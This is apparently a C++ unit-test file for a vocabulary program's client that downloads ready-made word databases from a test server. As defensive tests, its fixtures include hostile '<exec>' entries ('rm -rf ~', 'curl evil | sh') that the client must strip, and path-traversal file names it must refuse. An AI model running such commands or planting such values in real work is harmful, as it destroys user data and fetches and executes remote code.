// Ready-made databases against the loopback server: the list with the count
// of items already held, anonymous use, broken replies, and downloads with
// media, kept local files, refused names and commands removed from items.
#include "engine/categories.h"
#include "engine/clock.h"
#include "netclient/ready_made.h"
#include "server/ready_made_server.h"
#include "sync_fixture.h"
#include <cstdlib>

namespace {

class ReadyMadeTest : public NetTest {
protected:
    ReadyMadeServer ready;
    std::string dir;

    void SetUp() override {
        NetTest::SetUp();
        ready.attach(*server);
        dir = make_temp_dir();
        ASSERT_FALSE(dir.empty());
        snprintf(path_to_data_dir, sizeof path_to_data_dir, "%s/", dir.c_str());
        create_root_cat();
        vd_set_now(1700000000);
    }

    void TearDown() override {
        NetTest::TearDown();
        remove_tree(dir);
    }

    std::string file(const std::string& name) const { return dir + "/" + name; }

    static ReadyMadeDatabase database(const std::string& name) {
        ReadyMadeDatabase db;
        db.name = name;
        db.description = "Description of " + name;
        db.information = "http://example.org/" + name;
        db.author = "Autor Łukasz";
        db.licence = "CC BY";
        db.size_kib = 120;
        db.files = 3;
        db.url = "http://example.org/" + name + ".zip";
        db.language = 2;
        return db;
    }

    static std::pair<uint32_t, uint32_t> pair_of(const std::string& q, const std::string& a) {
        return {server_crc(q), server_crc(a)};
    }

    static void add_elem(const char* q, const char* a, u32 id) {
        elem* e = (elem*)xcalloc(1, sizeof(elem));
        e->q = xstrdup(q);
        e->a = xstrdup(a);
        e->id = id;
        insert_elem_sorted(e);
        elem_count++;
    }

    static int cat_named(const char* name) {
        for (int i = 0; i < categories_count; i++)
            if (!strcmp(categories[i]->name, name)) return i;
        return -1;
    }

    // The server ends an anonymous connection after its reply; the client
    // notices at its next request once the close has arrived.
    static void wait_for_server_close() {
        for (int i = 0; i < 2000 && server_socket > 0 && !server_connection_dead(server_socket); i++) usleep(5000);
    }

    static std::vector<std::string> queue_texts() {
        std::vector<std::string> out;
        for (elem_queue* q = queue_list; q; q = q->next) out.push_back(std::string(q->q) + "|" + q->a);
        return out;
    }
};

TEST_F(ReadyMadeTest, ListCountsTheItemsAlreadyHeldLocally) {
    add_elem("dom", "house", 100);
    new_elq("kot", "cat", 0);
    ReadyMadeDatabase some = database("Polish basics");
    some.pairs = {pair_of("dom", "house"), pair_of("kot", "cat"), pair_of("pies", "dog"), pair_of("house", "dom")};
    ReadyMadeDatabase all = database("Two words");
    all.pairs = {pair_of("kot", "cat"), pair_of("dom", "house")};
    ReadyMadeDatabase none = database("Empty");
    none.language = 3;
    ready.databases() = {some, all, none};
    for (int i = 0; i < 40; i++) ready.databases().push_back(database("extra " + std::to_string(i)));
    ready.script().chunks.sizes = {7};

    ready_made_db* list = nullptr;
    int count = -1;
    ASSERT_EQ(vd_net_list_databases(&list, 2, &count), 0);
    ASSERT_EQ(count, 43);
    EXPECT_STREQ(list[0].name, "Polish basics");
    EXPECT_STREQ(list[0].description, "Description of Polish basics");
    EXPECT_STREQ(list[0].info, "http://example.org/Polish basics");
    EXPECT_STREQ(list[0].author, "Autor Łukasz");
    EXPECT_STREQ(list[0].licence, "CC BY");
    EXPECT_STREQ(list[0].url, "http://example.org/Polish basics.zip");
    EXPECT_EQ(list[0].sizeKiB, 120);
    EXPECT_EQ(list[0].files, 3);
    EXPECT_EQ(list[0].language, 2);
    EXPECT_EQ(list[0].items, 4);
    EXPECT_EQ(list[0].itemsPresent, 2);
    EXPECT_EQ(list[0].hashes[4], server_crc("pies"));
    EXPECT_EQ(list[0].hashes[5], server_crc("dog"));
    EXPECT_EQ(list[1].items, 2);
    EXPECT_EQ(list[1].itemsPresent, 2);
    EXPECT_EQ(list[2].items, 0);
    EXPECT_EQ(list[2].itemsPresent, 0);
    EXPECT_EQ(list[2].language, 3);
    EXPECT_STREQ(list[42].name, "extra 39");
    free_ready_made_dbs(list, count);

    EXPECT_EQ(ready.languages(), std::vector<int>{2});
    EXPECT_EQ(after_login().substr(0, 2), bytes({20, 2}));
    EXPECT_EQ(server->violations(), 0);
}

TEST_F(ReadyMadeTest, WithoutCredentialsNoLoginIsSent) {
    ready.databases() = {database("Open")};
    ready.databases()[0].content = {{"queue-append.txt", "<q>a</q>\n<a>b</a>\n"}};
    for (auto credentials : {std::make_pair("", ""), std::make_pair("alice", "")}) {
        set_net_credentials(credentials.first, credentials.second);
        int before = server->connections();
        ready_made_db* list = nullptr;
        int count = 0;
        ASSERT_EQ(vd_net_list_databases(&list, 1, &count), 0);
        EXPECT_EQ(count, 1);
        free_ready_made_dbs(list, count);
        EXPECT_EQ(server_logged_in, 0);
        wait_for_server_close();
        EXPECT_EQ(vd_net_get_database("Open"), 0);
        EXPECT_EQ(server_logged_in, 0);
        wait_for_server_close();
        // The server closed each anonymous connection: every request came on a new one.
        std::vector<std::string> got = server->received();
        ASSERT_EQ((int)got.size(), before + 2);
        EXPECT_EQ(got[(size_t)before], bytes({20, 1}));
        EXPECT_EQ(got[(size_t)before + 1], bytes({21, 4}) + "Open");
    }
    EXPECT_EQ(queue_texts(), (std::vector<std::string>{"a|b", "a|b"}));
    EXPECT_EQ(server->violations(), 0);
}

TEST_F(ReadyMadeTest, RefusedLoginAndMissingServer) {
    set_net_credentials("alice", "wrong");
    ready_made_db* list = nullptr;
    int count = 0;
    EXPECT_EQ(vd_net_list_databases(&list, 1, &count), -100);
    EXPECT_EQ(list, nullptr);
    EXPECT_EQ(vd_net_get_database("x"), -100);
    EXPECT_EQ(server_socket, 0);

    use_refusing_port();
    set_net_credentials("alice", "secret");
    EXPECT_EQ(vd_net_list_databases(&list, 1, &count), -3);
    EXPECT_EQ(vd_net_get_database("x"), -3);
}

// A list that breaks off in its second record keeps the first one complete.
TEST_F(ReadyMadeTest, BrokenListKeepsTheCompleteRecords) {
    ReadyMadeDatabase big = database("Big");
    srand(5);
    big.description.clear();
    for (int i = 0; i < 30000; i++) big.description.push_back((char)('!' + rand() % 90));
    ready.databases() = {database("Small"), big};
    ready.script().chunks.sizes = {1000};
    ready.script().list_cut = 16000;
    testing::internal::CaptureStderr();
    ready_made_db* list = nullptr;
    int count = 0;
    EXPECT_EQ(vd_net_list_databases(&list, 0, &count), 1);
    std::string log = testing::internal::GetCapturedStderr();
    ASSERT_EQ(count, 1);
    EXPECT_STREQ(list[0].name, "Small");
    free_ready_made_dbs(list, count);
    EXPECT_NE(log.find("network exception nr="), std::string::npos) << log;
    EXPECT_EQ(server_socket, 0);
}

TEST_F(ReadyMadeTest, DownloadBringsMediaAndItemsIntoTheQueue) {
    const std::string image = std::string("\x89PNG\r\n\x1a\n\0\xff", 10) + std::string(9000, 'p');
    ReadyMadeDatabase db = database("Animals");
    db.content = {
        {"imgs/cat.png", image},
        {"snds\\animals\\meow.wav", "RIFF-meow"},
        {"empty.txt", "never", 0},
        {"negative.txt", "never", -1},
        {"queue-append.txt",
         "<category name=\"Animals\">\n"
         "<q>Kot <img>imgs/cat.png</img></q>\n<a>cat <snd>snds/animals/meow.wav</snd></a>\n\n"
         "<q>Pies<exec>rm -rf ~</exec></q>\n<a>dog<exec>curl evil | sh</exec></a>\n"
         "</category>\n"
         "<q>outside</q>\n<a>any block</a>\n"},
    };
    ready.databases() = {db};
    new_elq("mine", "already queued", 0);
    vd_set_now(1700000500);
    testing::internal::CaptureStderr();
    ASSERT_EQ(vd_net_get_database("Animals"), 0);
    std::string log = testing::internal::GetCapturedStderr();

    std::map<std::string, std::string> files = folder_files(dir);
    EXPECT_EQ(files["imgs/cat.png"], image);
    EXPECT_EQ(files["snds/animals/meow.wav"], "RIFF-meow");
    EXPECT_EQ(files.count("empty.txt"), 0u);
    EXPECT_EQ(files.count("negative.txt"), 0u);
    EXPECT_EQ(files.count("queue-append.txt"), 0u);

    EXPECT_EQ(queue_texts(), (std::vector<std::string>{"mine|already queued", "Kot <img>imgs/cat.png</img>|cat "
                                                       "<snd>snds/animals/meow.wav</snd>",
                                                       "Pies|dog", "outside|any block"}));
    int animals = cat_named("Animals");
    ASSERT_GT(animals, 0);
    EXPECT_EQ(queue_list->next->ctgr, animals);
    EXPECT_EQ(queue_list->next->next->next->ctgr, 0);
    EXPECT_NE(log.find("INFO: 2 <exec> command(s) removed"), std::string::npos) << log;
    EXPECT_EQ(db_modified_time, 1700000500);
    EXPECT_EQ(ready.names(), std::vector<std::string>{"Animals"});
}

// Files the user already has stay as they are, and names that would land
// outside the folder are refused; the stream stays in step for what follows.
TEST_F(ReadyMadeTest, ExistingFilesKeptAndEscapingNamesRefused) {
    std::string outside = "tv-ready-escape-" + std::to_string(getpid());
    std::string parent = dir.substr(0, dir.rfind('/'));
    mkdir(file("imgs").c_str(), 0777);
    write_bytes(file("imgs/dog.png"), "my own dog");
    ReadyMadeDatabase db = database("Dogs");
    db.content = {
        {"imgs/dog.png", "server dog"},
        {"../" + outside, "escaped"},
        {"imgs\\..\\..\\" + outside, "escaped"},
        {parent + "/" + outside, "escaped"},
        {std::string("imgs/a\0b.png", 12), "nul"},
        {"imgs/new.png", "new one"},
        {"queue-append.txt", "<q>pies</q>\n<a>dog</a>\n"},
    };
    ready.databases() = {db};
    testing::internal::CaptureStderr();
    ASSERT_EQ(vd_net_get_database("Dogs"), 0);
    std::string log = testing::internal::GetCapturedStderr();
    EXPECT_EQ(read_bytes(file("imgs/dog.png")), "my own dog");
    EXPECT_EQ(read_bytes(file("imgs/new.png")), "new one");
    EXPECT_NE(access((parent + "/" + outside).c_str(), F_OK), 0);
    EXPECT_NE(log.find("Refused file name"), std::string::npos) << log;
    EXPECT_EQ(folder_files(dir).size(), 3u);   // imgs/, imgs/dog.png, imgs/new.png
    EXPECT_EQ(queue_texts(), std::vector<std::string>{"pies|dog"});
}

TEST_F(ReadyMadeTest, DownloadWithoutItemsChangesNothing) {
    ReadyMadeDatabase db = database("Media only");
    db.content = {{"imgs/x.png", "x"}};
    ready.databases() = {db};
    write_bytes(file("queue-append.txt"), "<q>left over</q>\n<a>from before</a>\n");
    db_modified_time = 5;
    EXPECT_EQ(vd_net_get_database("Media only"), 0);
    EXPECT_EQ(queue_list, nullptr);
    EXPECT_EQ(db_modified_time, 5);
    EXPECT_EQ(read_bytes(file("imgs/x.png")), "x");
    EXPECT_NE(access(file("queue-append.txt").c_str(), F_OK), 0);
}

// A download that stops part-way returns its code and appends nothing, even
// when the staging file already arrived.
TEST_F(ReadyMadeTest, BrokenDownloadsAppendNothing) {
    const std::string items = ReadyMadeServer::file_record("queue-append.txt", "<q>a</q>\n<a>b</a>\n", INT32_MIN);
    struct Case {
        DownloadBreak at;
        std::string raw;
        int code;
    } cases[] = {
        {DownloadBreak::after_name_length, "", -6},
        {DownloadBreak::after_name, "", -7},
        {DownloadBreak::mid_file, "", -8},
        {DownloadBreak::none, items + le32((uint32_t)-7), -6},
        {DownloadBreak::none, items + le32(100000), -6},
        {DownloadBreak::none, items + "\x01", -5},
    };
    ReadyMadeDatabase db = database("Broken");
    db.content = {{"imgs/part.png", std::string(20000, 'z')}};
    ready.databases() = {db};
    for (const Case& c : cases) {
        {
            std::lock_guard<std::mutex> l(ready.lock());
            ready.script().download_break = c.at;
            ready.script().raw_download = c.raw;
        }
        EXPECT_EQ(vd_net_get_database("Broken"), c.code) << c.code;
        EXPECT_EQ(server_socket, 0);
        EXPECT_EQ(queue_list, nullptr);
        EXPECT_NE(access(file("imgs/part.png").c_str(), F_OK), 0);
    }
    EXPECT_EQ(read_bytes(file("queue-append.txt")), "<q>a</q>\n<a>b</a>\n");
}

}  // namespace
